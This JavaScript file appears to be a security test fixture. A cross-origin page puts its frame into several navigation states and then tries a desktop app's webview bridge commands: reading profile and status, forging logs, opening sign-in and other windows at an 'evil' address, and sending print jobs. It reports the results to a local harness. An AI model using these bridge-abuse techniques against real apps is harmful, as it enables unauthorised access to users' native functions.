/* Navigation states that a page of another origin can put its frame in
   before it calls the bridge: each leaves a document of that origin showing
   while its frame has started (and perhaps given up) a navigation to an
   address of the web app's origin. */
const WEBAPP = "https://localhost:18443";
const OTHER = "https://127.0.0.1:18449";
const NAV_TARGETS = {
  pending: WEBAPP + "/nav/slow",      /* answered late */
  stopped: WEBAPP + "/nav/slow",      /* then window.stop() */
  nocontent: WEBAPP + "/nav/nocontent", /* 204 */
  download: WEBAPP + "/nav/attach",   /* becomes a download */
  hang: WEBAPP + "/nav/hang",         /* never answered */
  reset: WEBAPP + "/nav/reset",       /* connection closed unanswered */
  refused: "https://localhost:1/nav/refused",
};
const params = new URLSearchParams(location.search);
/* Every way into the shell the attack tried: commands that log, open the
   browser, print to any address and read state, and a new window without a
   gesture. Each answers, or "no answer" within the wait. */
window.attack = async function (invoke, tag) {
  const port = params.get("port");
  const timer = sleep(1500).then(function () { return "no answer"; });
  const settle = function (p) {
    return Promise.race([p.then(function (v) { return { ok: v }; }, function (e) { return { err: e }; }), timer]);
  };
  const job = JSON.stringify({ action: "print", printer_ip: "127.0.0.1", printer_port: Number(port), data: btoa("EVIL-" + tag) });
  const calls = {
    profile: settle(invoke("profile_info", {})),
    log: settle(invoke("log_from_webview", { level: "info", message: "FORGED-" + tag })),
    status: settle(invoke("get_viettel_status", {})),
    signIn: settle(invoke("request_auth_code", { signInUrl: OTHER + "/evil-auth-" + tag + "?state=x" })),
    print: settle(invoke("print_helper_request", { requestJson: job, timeoutMs: 3000 })),
  };
  try { window.open(OTHER + "/evil-open-" + tag); } catch (e) { }
  const out = {};
  for (const k of Object.keys(calls)) { out[k] = await calls[k]; }
  return out;
};
/* Calls now and again 2 s later, then reports. The report goes as a beacon:
   a document whose frame is loading another may have its own loads stopped. */
window.attackTwice = async function (invoke, tag) {
  const now = await attack(invoke, tag + "-now");
  await sleep(2000);
  const later = await attack(invoke, tag + "-later");
  navigator.sendBeacon(WEBAPP + "/report",
    JSON.stringify({ page: "navgate", tag: tag, now: now, later: later, origin: self.origin }));
};
